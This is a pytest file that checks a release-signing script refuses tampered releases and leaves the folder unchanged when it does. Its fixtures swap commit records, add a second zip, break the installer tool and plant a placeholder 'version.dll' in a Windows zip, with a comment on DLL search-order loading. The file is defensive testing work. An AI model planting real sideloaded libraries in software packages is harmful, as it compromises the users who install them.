def a_second_zip(checkout, release, marker, build):
    shutil.copy2(release_zip(release), release / "gugudan-2.0.0-win64.zip")
    write_sums(release)
    return checkout


def a_record_of_another_commit(checkout, release, marker, build):
    [record] = release.glob("*.buildinfo")
    record.write_text(re.sub(r"^Commit: .*$", "Commit: " + "1" * 40, record.read_text(),
                             flags=re.M))
    write_sums(release)
    return checkout


def a_library_in_the_zip(checkout, release, marker, build):
    # Windows loads a DLL beside the program before the system's own.
    zip_path = release_zip(release)
    rewrite_zip(zip_path, zip_entries(zip_path) + [("version.dll", b"MZ foreign")])
    write_sums(release)
    return checkout


def a_failing_installer_tool(checkout, release, marker, build):
    """A commit whose installer tool fails, as a missing msibuild would make it fail:
    after the zip was written again. Its own release, in RELEASE."""
    broken = release.parent / "broken-checkout"
    run(["git", "clone", "-q", str(checkout), str(broken)])
    (broken / "packaging" / "windows" / "build-msi").write_text(
        "#!/usr/bin/python3\nimport sys\nsys.exit('msibuild: not found')\n")
    git(broken, "commit", "-q", "-a", "-m", "An installer tool that fails")
    made = release_of(broken, release, build)
    shutil.rmtree(release)
    copy_of(made, release)
    return broken


@pytest.mark.parametrize("setting, value, breaking, said", [
    ("GUGUDAN_GPG_KEY", "0000000000000000000000000000000000000000", None, "gpg failed"),
    ("GUGUDAN_AUTHENTICODE_PASSWORD_FILE", "/nonexistent", None, "osslsigncode failed"),
    # Nothing listens on the discard port: the time stamp can't be had.
    ("--timestamp", "http://127.0.0.1:9", None, "osslsigncode failed"),
    (None, None, a_failing_installer_tool, "msibuild: not found"),
    (None, None, a_changed_source_archive,
     "gugudan-{version}.tar.gz is not the source archive of commit"),
    (None, None, a_record_of_another_commit,
     "gugudan-{version}.buildinfo does not name version {version} and commit"),
    (None, None, a_library_in_the_zip, "-win64.zip does not hold exactly"),
    (None, None, a_second_zip,
     "is not the {version} release as make package writes it: gugudan-2.0.0-win64.zip: not "
     "a file of the {version} release\n"),
], ids=["wrong-openpgp-key", "wrong-authenticode-password", "time-stamper-unreachable",
        "installer-tool-fails",
        "source-archive-not-the-commits", "record-of-another-commit", "library-in-the-zip",
        "two-zips"])
def test_a_failed_signing_leaves_the_folder_as_it_was(releases, keys, checkout, version, request,
                                                      tmp_path, setting, value, breaking, said):
    _, unsigned = releases
    parent = tmp_path / "parent"
    parent.mkdir()
    release = copy_of(unsigned, parent / "release")
    marker = tmp_path / "ran"
    signer = breaking(checkout, release, marker, windows_build(request)) if breaking else checkout
    before = folder_state(release)
    options = [setting, value] if setting and setting.startswith("--") else []
    env = dict(keys["env"], **({setting: value} if setting and not options else {}))
    result = subprocess.run([str(signer / "tools" / "sign-release"), str(release), *options],
                            env=env, capture_output=True, text=True, timeout=300)
    assert result.returncode == 1
    assert said.format(version=version) in result.stderr, result.stderr
    assert "is unchanged" in result.stderr
    assert folder_state(release) == before
    assert sorted(os.listdir(parent)) == sorted(["release"] + (
        ["broken-checkout"] if breaking is a_failing_installer_tool else []))
    assert not marker.exists(), "a tool from the folder being signed ran"
